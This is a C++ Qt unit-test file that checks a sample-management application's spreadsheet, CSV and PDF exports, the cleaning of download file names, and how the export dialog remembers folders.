        const QJsonArray csvRows = read.value(csv).toObject().value(QLatin1String("rows")).toArray();
        const QList<QStringList> flat =
            sheetTexts(read.value(xlsx).toObject().value(QLatin1String("sheets")).toArray().at(0).toObject());
        const int first = cumulative ? 7 : 6;
        for (const QStringList& heading : {csvRows.at(0).toVariant().toStringList(), flat.at(0)}) {
            QCOMPARE(heading.size(), first + 2);
            QCOMPARE(heading.mid(first), (QStringList{QStringLiteral("Count then"), QStringLiteral("Change")}));
            QCOMPARE(heading.at(5), ExportTexts{}.shareOfTotal);
        }
        for (qsizetype i = 0; i < cells.size(); ++i) {
            const qint64 count = cells.at(i).count;
            const qint64 was = qMax<qint64>(0, then.at(i));
            const QStringList csvRow = csvRows.at(1 + i).toVariant().toStringList();
            QCOMPARE(csvRow.mid(first), (QStringList{QString::number(was), QString::number(count - was)}));
            QCOMPARE(flat.at(1 + i).mid(first).join(u'|').remove(QStringLiteral(".0")),
                     QString::number(was) + u'|' + QString::number(count - was));
            if (cumulative)
                QCOMPARE(csvRow.at(6), QString::number(100 + i));
        }
    }

    void textsLongerThanACellAreCutWithAWarning()
    {
        QTemporaryDir dir;
        RowTable list = rows(3);
        list.rows[1][1] = text40k();
        const Result<ExportWarnings> written = writeRowTableXlsx(dir.filePath(QStringLiteral("cut.xlsx")), list);
        QVERIFY(written);
        QCOMPARE(written->warnings.size(), 1);
        QVERIFY2(written->warnings.first().contains(QStringLiteral("row 3, column 2")),
                 qPrintable(written->warnings.first()));
    }

    // More rows than a sheet holds go on to further sheets, each under the headings, in order, and a warning says so.
    void rowsBeyondASheetGoOnToFurtherSheets()
    {
        QTemporaryDir dir;
        const QString listFile = dir.filePath(QStringLiteral("list.xlsx"));
        const QString resultsFile = dir.filePath(QStringLiteral("results.xlsx"));
        const RowTable list = rows(10);
        const Result<ExportWarnings> listWritten = writeRowTableXlsx(listFile, list, 4);
        QVERIFY(listWritten);
        QCOMPARE(listWritten->warnings.size(), 1);
        const ResultsDocument document = results({QStringLiteral("G1"), QStringLiteral("G2"), QStringLiteral("G3")},
                                                 {QStringLiteral("V1"), QStringLiteral("V2")});
        const Result<ExportWarnings> resultsWritten = writeXlsx(resultsFile, document, 6);
        QVERIFY(resultsWritten);
        QCOMPARE(resultsWritten->warnings.size(), 1);
        QVERIFY(!writeXlsx(resultsFile, document, 4)); // the cross table's five rows do not fit

        const QJsonObject read = readBack({listFile, resultsFile});
        if (read.isEmpty())
            ZKS_SKIP_OR_FAIL("python3 is not installed");
        const QJsonArray listSheets = read.value(listFile).toObject().value(QLatin1String("sheets")).toArray();
        QCOMPARE(listSheets.size(), 4);
        QList<QStringList> all;
        for (const QJsonValue& sheet : listSheets) {
            const QList<QStringList> cells = sheetTexts(sheet.toObject());
            QCOMPARE(cells.first(), list.headings);
            QVERIFY(cells.size() <= 4);
            all << cells.mid(1);
        }
        QCOMPARE(all, list.rows);
        const QJsonArray resultSheets = read.value(resultsFile).toObject().value(QLatin1String("sheets")).toArray();
        QCOMPARE(resultSheets.size(), 3); // two of the flat table, the cross table
        QCOMPARE(sheetTexts(resultSheets.at(1).toObject()).size(), 2);
    }

    // A list handed over in batches is written row by row as it comes, across batch and sheet boundaries alike:
    // the workbook holds every row as given, for the readers of the tests and for LibreOffice, which reads the
    // texts kept in their cells as they were written. A batch that throws leaves no file and no temporary one.
    void aStreamedListReadsBackAsGiven()
    {
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral("streamed.xlsx"));
        const QStringList headings{QStringLiteral("Code"), QStringLiteral("Text"), QStringLiteral("Empty")};
        QList<QStringList> given;
        for (const auto& [value, csv] : hostileValues())
            if (value.size() < Workbook::CellTextMax)
                given << QStringList{QStringLiteral("S%1").arg(given.size()), value, QString()};
        for (int i = 0; i < 40; ++i)
            given << QStringList{QStringLiteral("S%1").arg(given.size()), QStringLiteral("样品 %1").arg(i)};
        // Batches of uneven sizes, one of them larger than a sheet.
        const QList<qsizetype> sizes{1, 7, 13, 2, 1000};
        qsizetype at = 0;
        int batch = 0;
        const RowBatches next = [&] {
            const QList<QStringList> rows = given.mid(at, sizes.value(batch++, 1000));
            at += rows.size();
            return rows;
        };
        const Result<ExportWarnings> written = writeRowBatchesXlsx(file, QStringLiteral("Samples"), headings, next, 10);
        QVERIFY2(written, qPrintable(written ? QString() : written.failure().text()));
        QCOMPARE(written->warnings.size(), 1);

        const QJsonObject read = readBack({file});
        if (read.isEmpty())
            ZKS_SKIP_OR_FAIL("python3 is not installed");
        const QJsonObject book = read.value(file).toObject();
        QVERIFY(book.value(QLatin1String("errors")).toArray().isEmpty());
        QList<QStringList> all;
        for (const QJsonValue& sheet : book.value(QLatin1String("sheets")).toArray()) {
            const QList<QStringList> cells = sheetTexts(sheet.toObject());
            QCOMPARE(cells.first(), headings);
            QVERIFY(cells.size() <= 10);
            all << cells.mid(1);
        }
        QCOMPARE(all.size(), given.size());
        for (qsizetype r = 0; r < given.size(); ++r)
            QCOMPARE(all.at(r).value(1), inCell(given.at(r).at(1)));

        // LibreOffice converts the first sheet to CSV: every text as written, control characters aside.
        if (!QStandardPaths::findExecutable(QStringLiteral("soffice")).isEmpty()) {
            QProcess office;
            office.start(QStringLiteral("soffice"),
                         {QStringLiteral("-env:UserInstallation=file://") + dir.filePath(QStringLiteral("profile")),
                          QStringLiteral("--headless"), QStringLiteral("--convert-to"),
                          QStringLiteral("csv:Text - txt - csv (StarCalc):44,34,76"), QStringLiteral("--outdir"),
                          dir.path(), file});
            QVERIFY(office.waitForFinished(120000));
            const QString csv = dir.filePath(QStringLiteral("streamed.csv"));
            QVERIFY2(QFile::exists(csv), qPrintable(QString::fromLocal8Bit(office.readAllStandardError())));
            QList<QStringList> lines;
            for (const QJsonValue& line : readBack({csv}).value(csv).toObject().value(QLatin1String("rows")).toArray())
                lines << line.toVariant().toStringList();
            QCOMPARE(lines.first(), headings);
            QCOMPARE(lines.size(), 10);
            for (qsizetype r = 1; r < lines.size(); ++r) {
                const QString expected = given.at(r - 1).at(1);
                if (std::none_of(expected.cbegin(), expected.cend(), [](QChar c) { return c.unicode() < 0x20; }))
                    QCOMPARE(lines.at(r).value(1), expected);
                QCOMPARE(lines.at(r).value(0), given.at(r - 1).at(0));
            }
        }

        // A batch that throws: the old file stays, and nothing else is left in the folder.
        const auto hashOf = [](const QString& path) {
            QFile f(path);
            return f.open(QIODevice::ReadOnly) ? QCryptographicHash::hash(f.readAll(), QCryptographicHash::Sha256)
                                               : QByteArray();
        };
        QFile::remove(dir.filePath(QStringLiteral("streamed.csv")));
        const QStringList before = QDir(dir.path()).entryList(QDir::Files | QDir::Hidden);
        const QByteArray old = hashOf(file);
        int calls = 0;
        QVERIFY_THROWS_EXCEPTION(std::runtime_error,
                                 (void)writeRowBatchesXlsx(file, QStringLiteral("Samples"), headings, [&] {
                                     if (++calls > 2)
                                         throw std::runtime_error("gone");
                                     return given.mid(0, 5);
                                 }));
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), before);
        QCOMPARE(hashOf(file), old);
    }

    // A filtered run's data sheets state the filters in their first row, each sheet of a split table too, with the
    // headings and the rows below; a run without filters keeps the headings in the first row.
    void aFilteredWorkbookStatesItsFilters()
    {
        QTemporaryDir dir;
        ResultsDocument document = results({QStringLiteral("G1"), QStringLiteral("G2"), QStringLiteral("G3")},
                                           {QStringLiteral("V1"), QStringLiteral("V2")});
        const QString plainFile = dir.filePath(QStringLiteral("plain.xlsx"));
        QVERIFY(writeXlsx(plainFile, document, 6));
        document.texts.filters = QStringLiteral("冰箱：-80℃冰箱 2号；登记日期：2024-01-01 至 2024-12-31");
        const QString filteredFile = dir.filePath(QStringLiteral("filtered.xlsx"));
        QVERIFY(writeXlsx(filteredFile, document, 6));
        const QJsonObject read = readBack({plainFile, filteredFile});
        if (read.isEmpty())
            ZKS_SKIP_OR_FAIL("python3 is not installed");
        const QJsonArray plain = read.value(plainFile).toObject().value(QLatin1String("sheets")).toArray();
        QCOMPARE(sheetTexts(plain.at(0).toObject()).first(), document.texts.headings());
        const QJsonArray filtered = read.value(filteredFile).toObject().value(QLatin1String("sheets")).toArray();
        QCOMPARE(filtered.size(), 3); // the six cells on two sheets of four rows at most, the cross table
        QList<QStringList> cells;
        for (int sheet = 0; sheet < 2; ++sheet) {
            const QList<QStringList> rows = sheetTexts(filtered.at(sheet).toObject());
            QCOMPARE(rows.value(0).value(0), document.texts.filters);
            QCOMPARE(rows.value(1), document.texts.headings());
            QVERIFY(rows.size() <= 6);
            cells << rows.mid(2);
        }
        QList<QStringList> expected;
        for (const QStringList& row :
             sheetTexts(plain.at(0).toObject()).mid(1) + sheetTexts(plain.at(1).toObject()).mid(1))
            expected << row;
        QCOMPARE(cells, expected);
    }

    // A pick list's title with a cell's filters in words is wider than the page: it goes on in a second line and
    // is all on paper, its last words too.
    void aLongPickListTitleIsPrintedWhole()
    {
        QTemporaryDir dir;
        RowTable list = rows(3);
        list.title = QStringLiteral("Samples: Serum / Cryovial 2ml (Freezer: -80℃ freezer 2, -80℃ freezer 3; "
                                    "Registration date: 2024-01-01 to 2024-12-31) (showing 3 of 344)");
        const QString file = dir.filePath(QStringLiteral("pick.pdf"));
        QVERIFY(writePdf(file, pickListDocument(list, PickListTexts{}, QFont())));
        QProcess text;
        text.start(QStringLiteral("pdftotext"), {file, QStringLiteral("-")});
        QVERIFY(text.waitForFinished(20000));
        static const QRegularExpression blanks(QStringLiteral("\\s+"));
        const QString printed = QString::fromUtf8(text.readAllStandardOutput()).remove(blanks);
        QVERIFY2(printed.contains(QString(list.title).remove(blanks)), qPrintable(printed.left(300)));
    }

    void aDownloadIsNamedWithoutAFolder_data()
    {
        QTest::addColumn<QString>("subject");
        QTest::addColumn<QString>("name");
        QTest::newRow("cell") << QStringLiteral("血清 / 冻存管 2ml") << QStringLiteral("血清 _ 冻存管 2ml.csv");
        QTest::newRow("backslash and controls") << QStringLiteral("a\\b\tc\nd\x7f") << QStringLiteral("a_b_c_d_.csv");
        QTest::newRow("a folder's own names") << QStringLiteral("..") << QStringLiteral("download.csv");
        QTest::newRow("nothing") << QStringLiteral("  ") << QStringLiteral("download.csv");
    }

    // A download's name is its subject as one file name: nothing in it can name a folder or end a header line.
    void aDownloadIsNamedWithoutAFolder()
    {
        QFETCH(QString, subject);
        QFETCH(QString, name);
        QCOMPARE(ExportFormats::standard().named(QStringLiteral("csv"))->downloadName(subject), name);
    }

    // A format added to a registry is offered by the export dialog for what it can write, and the file the user
    // names with its suffix is written by its writer: nothing else knows of it.
    void anAddedFormatIsOfferedAndWrites()
    {
        QList<ExportFormat> all = ExportFormats::standard().all();
        all << ExportFormat{QStringLiteral("tsv"),
                            {QStringLiteral("tsv"), QStringLiteral("tab")},
                            "TsvFiles",
                            "Tab-separated text (*.tsv *.tab)",
                            "text/tab-separated-values",
                            [](const QString& path, const ResultsDocument& document) -> Result<ExportWarnings> {
                                QFile file(path);
                                if (!file.open(QIODevice::WriteOnly))
                                    return fail(path, file.errorString());
                                for (const ExportCell& cell : document.table.cells())
                                    file.write((cell.group + u'\t' + QString::number(cell.count) + u'\n').toUtf8());
                                return ExportWarnings{};
                            },
                            {},
                            {},
                            {},
                            {}};
        const ExportFormats formats(all);
        QTemporaryDir dir;
        demo::RootOptions small;
        small.rows = 10;
        test::TestRoot root(small);
        QVERIFY2(root.isValid(), qPrintable(root.error()));
        test::ScriptedFileDialog dialog;
        const QString file = dir.filePath(QStringLiteral("counts.tab"));
        dialog.answers << file;
        const ChosenExport chosen = chooseExport(root.libs(), dialog, nullptr, QStringLiteral("Export"),
                                                 QStringLiteral("counts"), Exportable::RunResults, formats);
        QCOMPARE(dialog.filters.size(), 1);
        QCOMPARE(dialog.filters.first().size(), ExportFormats::standard().able(Exportable::RunResults).size() + 1);
        QCOMPARE(dialog.filters.first().last(), QStringLiteral("Tab-separated text (*.tsv *.tab)"));
        QCOMPARE(chosen.file, file);
        QVERIFY(chosen.format);
        QCOMPARE(chosen.format->name, QStringLiteral("tsv"));
        const ExportFormat* format = chosen.format;
        QVERIFY(!formats.forFile(file, Exportable::SampleList));
        QVERIFY(format->runResults(file, results({QStringLiteral("G1")}, {QStringLiteral("V1")})));
        QCOMPARE(contents(file), QByteArray("G1\t1\n"));
        QCOMPARE(formats.suffixList(Exportable::RunResults), QStringLiteral("*.xlsx, *.csv, *.tsv, *.tab"));
    }

    // Each kind of export starts in the folder it last went to, and, while it has none (or that is gone), in the
    // root's export folder, which the first dialog makes; another kind's folder is not taken.
    void eachKindOfExportStartsWhereItLastWent()
    {
        demo::RootOptions small;
        small.rows = 10;
        test::TestRoot root(small);
        QVERIFY2(root.isValid(), qPrintable(root.error()));
        root.libs().log().configure(root.file(QStringLiteral("log")), 1); // as the start does
        QTemporaryDir dir;
        const QString reports = dir.filePath(QStringLiteral("reports"));
        const QString pictures = dir.filePath(QStringLiteral("pictures"));
        QVERIFY(QDir().mkpath(reports) && QDir().mkpath(pictures));
        const QString rootFolder = root.file(QStringLiteral("export"));
        test::ScriptedFileDialog dialog;
        const auto ask = [&](Exportables what, const QString& answer) {
            dialog.answers << answer;
            chooseExport(root.libs(), dialog, nullptr, QStringLiteral("Export"), QStringLiteral("counts"), what);
            return QFileInfo(dialog.startPaths.last()).absolutePath();
        };
        QCOMPARE(ask(Exportable::Report, reports + QStringLiteral("/a.pdf")), rootFolder);
        QVERIFY(QFileInfo(rootFolder).isDir() && !QFileInfo(rootFolder).isSymLink());
        QCOMPARE(ask(Exportable::Picture, pictures + QStringLiteral("/a.png")), rootFolder);
        QCOMPARE(ask(Exportable::Report | Exportable::RunResults, QString()), reports);
        QCOMPARE(ask(Exportable::RunResults, QString()), rootFolder);
        QCOMPARE(ask(Exportable::SampleList, QString()), rootFolder);
        QCOMPARE(ask(Exportable::Picture, QString()), pictures);
        // Older versions start every export in the folder of the last one.
        QCOMPARE(
            settings::read(root.libs(), settings::LastExportFolder, root.file(QStringLiteral("etc/zks_11004.ini"))),
            pictures);
        QVERIFY(QDir(reports).removeRecursively());
        QCOMPARE(ask(Exportable::Report, QString()), rootFolder);

        // A link in the export folder's place is not followed: the dialog starts in the documents folder, and the
        // log names the link.
        const QString elsewhere = dir.filePath(QStringLiteral("elsewhere"));
        QVERIFY(QDir().mkpath(elsewhere) && QDir(rootFolder).removeRecursively());
        QVERIFY(QFile::link(elsewhere, rootFolder));
        const QString documents = QStandardPaths::writableLocation(QStandardPaths::DocumentsLocation);
        QCOMPARE(ask(Exportable::RunResults, QString()), documents.isEmpty() ? QDir::homePath() : documents);
        QVERIFY2(root.logMessages(QStringLiteral("zks_function-rootExportFolder"))
                     .join(u'|')
                     .contains(QStringLiteral("a symbolic link")),
                 qPrintable(root.logMessages(QStringLiteral("zks_function-rootExportFolder")).join(u'|')));
    }
};

// The application object made here must exist before childWriter() asks for the program's folder.
// The moc file is included after it because the class is declared in this source file and not in a
// header.
QTEST_MAIN(TestExports)
#include "tst_exports.moc"
